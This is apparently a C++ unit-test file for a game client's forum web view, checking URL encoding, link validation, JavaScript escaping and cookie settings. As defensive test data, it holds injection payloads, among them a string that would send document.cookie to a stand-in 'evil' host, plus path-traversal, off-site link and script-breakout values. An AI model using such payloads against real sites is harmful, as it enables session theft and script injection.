#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "screens/web/forum_web_text.h"

namespace {

using namespace Korvane;
using engine::web::ParsePageMessage;

const std::string kBase = "https://127.0.0.1:8443";

TEST(ForumWebText, PageAddressesAreBuiltFromTheBaseAndEncodedValues) {
    EXPECT_EQ(ForumMainUrl(kBase, "42"), kBase + "/static/forum/main.html?user_id=42");
    EXPECT_EQ(ForumSearchUrl(kBase + "/", "42"), kBase + "/static/forum/search.html?user_id=42");
    EXPECT_EQ(ForumPersonalUrl(kBase, "42", "42"), kBase + "/static/forum/personal.html?user_id=42&user=42");
    EXPECT_EQ(ForumBoardUrl(kBase, "42", "77"), kBase + "/static/forum/board.html?user_id=42&sn=77");
    // Values from server rows cannot add or override parameters.
    EXPECT_EQ(ForumPersonalUrl(kBase, "42", "7&user_id=1#x"),
              kBase + "/static/forum/personal.html?user_id=42&user=7%26user_id%3D1%23x");
    EXPECT_EQ(ForumBoardUrl(kBase, "a b", "../1"), kBase + "/static/forum/board.html?user_id=a%20b&sn=..%2F1");
}

TEST(ForumWebText, TheAddressFromAMessageTakesOnlyAPlainPageName) {
    struct Case {
        const char* raw;
        std::optional<std::string> url;
    };
    const std::vector<Case> cases = {
        {"app://COMMENT?link=post.html&user_id=-1&sn=5", kBase + "/static/forum/post.html?user_id=42&sn=5"},
        {"app://PERSON?user_id=-1&link=personal.html&user=9", kBase + "/static/forum/personal.html?user_id=42&user=9"},
        {"app://FAN?link=fan.html&user_id=7", kBase + "/static/forum/fan.html?user_id=7"},
        {"app://COMMENT?link=comment.html&sn=5%26x%3D1", kBase + "/static/forum/comment.html?sn=5%26x%3D1"},
        {"app://COMMENT?link=..%2F..%2Fadmin.html", std::nullopt},
        {"app://COMMENT?link=a/b.html", std::nullopt},
        {"app://COMMENT?link=https://evil.example/x.html", std::nullopt},
        {"app://COMMENT?link=x.html%3Fa", std::nullopt},
        {"app://COMMENT?link=.html", std::nullopt},
        {"app://COMMENT?link=x.htm", std::nullopt},
        {"app://COMMENT?link=a.html&link=b.html", std::nullopt},
        {"app://COMMENT?sn=5", std::nullopt},
    };
    for (const auto& c : cases) {
        const auto msg = ParsePageMessage(c.raw);
        ASSERT_TRUE(msg) << c.raw;
        EXPECT_EQ(GetFullURLByMessage(kBase, *msg, "42"), c.url) << c.raw;
    }
}

TEST(ForumWebText, TheTagRecordIsReadFromTheSecondPieceOnly) {
    struct Case {
        const char* raw;
        WebTagServerData expected;
    };
    const std::vector<Case> cases = {
        {"a&type=1,tag_type=1,tag_value=2330,user_id=-1,sn=0", {"1", "1", "2330", "42", "0"}},
        {"app://TAG?from=post&type=1,tag_type=2,tag_value=2330,user_id=9,sn=3&tag_value=9999", {"1", "2", "2330", "9", "3"}},
        {"no ampersand at all", {}},
        {"a&type,tag_value=2330,other=1", {"", "", "2330", "", ""}},
        {"a&tag_value=%27);x(", {"", "", "');x(", "", ""}},
    };
    for (const auto& c : cases) EXPECT_EQ(CompiliedTagServerData(c.raw, "42"), c.expected) << c.raw;
}

TEST(ForumWebText, ScriptsQuoteEveryValueAndKeepUnquotedOnesNumeric) {
    struct Case {
        std::string script;
        std::string expected;
    };
    const std::vector<Case> cases = {
        {TokenScript("tok123"), "setToken('NetWorkToken=tok123')"},
        {TokenScript("t'); fetch('//evil/'+document.cookie); ('"),
         "setToken('NetWorkToken=t\\'); fetch(\\'//evil/\\'+document.cookie); (\\'')"},
        {AddTagScript("2330", "台積電"), "addTag('2330','台積電')"},
        {AddTagScript("1'", "</script>"), "addTag('1\\'','\\x3C/script\\x3E')"},
        {SetAttScript("5", "1", "0", "12"), "setAtt('5','1','0','12')"},
        {SetAttScript("5\n", "\\", "\xE2\x80\xA8", "\"x\""), "setAtt('5\\n','\\\\','\\u2028','\\x22x\\x22')"},
        {*ChangeTypeScript({"1", "1", "2330", "12345", "0"}), "changeType(1, 1, '2330', 12345, 0)"},
        {*ChangeTypeScript({"1); alert(1", "1", "2330'", "-7", ""}), "changeType('1); alert(1', 1, '2330\\'', -7, '')"},
        {LoadingScript(true), "loading(1)"},
        {LoadingScript(false), "loading(0)"},
    };
    for (const auto& c : cases) EXPECT_EQ(c.script, c.expected);
}

TEST(ForumWebText, TheTokenCookieIsASecureHostOnlySessionCookieOnTheForumPath) {
    const auto cookie = ForumTokenCookie(kBase, "tok123");
    ASSERT_TRUE(cookie);
    EXPECT_EQ(cookie->name, "NetWorkToken");
    EXPECT_EQ(cookie->value, "tok123");
    EXPECT_EQ(cookie->host, "127.0.0.1");
    EXPECT_EQ(cookie->path, "/static/forum/");
    EXPECT_TRUE(cookie->secure);
    EXPECT_TRUE(cookie->httpOnly);
    EXPECT_TRUE(cookie->sameSiteStrict);
    EXPECT_FALSE(ForumTokenCookie("http://127.0.0.1:8080", "tok"));
    EXPECT_FALSE(ForumTokenCookie("not an address", "tok"));
}

TEST(ForumWebText, TheForumPolicyNeedsHttpsAndAdmitsTheRandomPorts) {
    const auto policy = ForumPolicy("https://game.example.tw", {"3001", "3002", "x"});
    ASSERT_TRUE(policy);
    EXPECT_TRUE(policy->Allows("https://game.example.tw:3002/static/forum/main.html"));
    EXPECT_TRUE(policy->Allows("https://game.example.tw/static/forum/main.html"));
    EXPECT_FALSE(policy->Allows("https://game.example.tw/static/other.html"));
    EXPECT_FALSE(ForumPolicy("http://game.example.tw", {}));
}

TEST(ForumWebText, PageTypesKnowTheirTitlesRectanglesAndButtons) {
    EXPECT_EQ(TagFromPath("need_token"), WebViewTag::NEED_TOKEN);
    EXPECT_EQ(TagFromPath("Comment"), WebViewTag::COMMENT);
    EXPECT_EQ(TagFromPath("NOT_A_TAG"), std::nullopt);
    EXPECT_EQ(TagInfo(WebViewTag::FOURM).titleID, "UI_Title_Forum");
    EXPECT_EQ(TagInfo(WebViewTag::FOURM).range, ForumRange::Center);
    EXPECT_TRUE(TagInfo(WebViewTag::FOURM).search && TagInfo(WebViewTag::FOURM).info);
    EXPECT_EQ(TagInfo(WebViewTag::NOTIFI_COMMENT).titleID, "UI_Title_Comment");
    EXPECT_TRUE(TagInfo(WebViewTag::POST).post && TagInfo(WebViewTag::POST).close && !TagInfo(WebViewTag::POST).back);
    EXPECT_EQ(TagInfo(WebViewTag::TAG).titleID, "");
    EXPECT_EQ(TagInfo(WebViewTag::PERSON_SELF).range, ForumRange::Up);
    EXPECT_EQ(TagInfo(WebViewTag::ADD_TAG).range, ForumRange::None);
}

TEST(ForumWebText, TheFrameComesFromTheRectanglesScreenCorners) {
    EXPECT_EQ(FrameFromScreenCorners(100, 1800, 980, 200, 0.5f, 1920), (engine::web::WebFrame{200, 240, 1760, 3200}));
    EXPECT_EQ(FrameFromScreenCorners(0, 960, 540, 0, 1, 960), (engine::web::WebFrame{0, 0, 540, 960}));
}

}  // namespace
